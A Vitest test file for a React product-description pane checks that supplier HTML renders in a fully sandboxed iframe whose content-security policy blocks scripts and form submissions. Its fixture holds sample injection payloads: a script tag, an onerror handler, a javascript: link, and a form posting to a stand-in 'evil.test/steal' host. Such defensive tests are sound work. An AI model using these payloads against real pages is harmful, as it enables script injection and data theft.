import { act, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { msg } from '../../runtime/state/msg';
import { GoodsDescPane } from './GoodsDescPane';
import { sectionStore } from './sectionTestStore';

afterEach(() => {
  vi.restoreAllMocks();
});

// A supplier page that tries every way of running something.
const HOSTILE = [
  '<p>纯净水，源自深山</p>',
  '<script>document.body.textContent = "已运行"</script>',
  '<img src="x" onerror="parent.postMessage(\'ran\', \'*\')">',
  '<form action="https://evil.test/steal" method="post"><input name="q"><button>提交</button></form>',
  '<a href="javascript:parent.alert(1)">点我</a>',
].join('');

function mount(fields: Record<string, unknown>) {
  const { store, Provider } = sectionStore(fields);
  render(
    <Provider>
      <GoodsDescPane />
    </Provider>,
  );
  return store;
}

function frame(): HTMLIFrameElement {
  const found = screen.getByTestId('desc-web-view').querySelector('iframe');
  if (!found) throw new Error('no frame');
  return found;
}

describe('goods description pane', () => {
  it('shows the description page with scripts, forms and this page’s rights all off', () => {
    mount({ loading: false, descLoading: false, goodsInfo: { detailHtml: HOSTILE } });
    expect(frame().getAttribute('sandbox')).toBe('');
    const page = new DOMParser().parseFromString(frame().getAttribute('srcdoc') ?? '', 'text/html');
    expect(page.body.textContent).toContain('纯净水，源自深山');
    const policy = page.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    expect(policy).toContain("script-src 'none'");
    expect(policy).toContain("form-action 'none'");
  });

  it.each([
    ['while the page loads: a spinner', { loading: true, descLoading: true }, 'factory-loading'],
    ['while the description loads: an empty area', { loading: false, descLoading: true }, 'desc-waiting'],
    [
      'without a description: a line',
      { loading: false, descLoading: false, goodsInfo: { detailHtml: '' } },
      'desc-empty',
    ],
    ['without goods data: a line', { loading: false, descLoading: false }, 'desc-empty'],
  ])('%s', (_case, fields, shown) => {
    mount(fields);
    expect(screen.getByTestId(shown)).toBeTruthy();
    expect(screen.queryByTestId('desc-web-view')).toBeNull();
  });

  it('switches to the parameters and back, telling the body whether the description shows', () => {
    const emit = vi.spyOn(msg, 'emit');
    const store = mount({ loading: false, descLoading: false, goodsInfo: { detailHtml: '<p>说明</p>' } });
    act(() => store.set({ params: { paramType: 1, content: [{ groupName: '基本', paramList: [] }] } }));
    fireEvent.click(screen.getByText('属性参数'));
    expect(screen.getByText('基本')).toBeTruthy();
    expect(screen.queryByTestId('desc-web-view')).toBeNull();
    fireEvent.click(screen.getByText('商品详情'));
    expect(screen.getByTestId('desc-web-view')).toBeTruthy();
    expect(emit.mock.calls.filter(([name]) => name === 'goods_detail:scroll-detail')).toEqual([
      ['goods_detail:scroll-detail', false],
      ['goods_detail:scroll-detail', true],
    ]);
  });
});
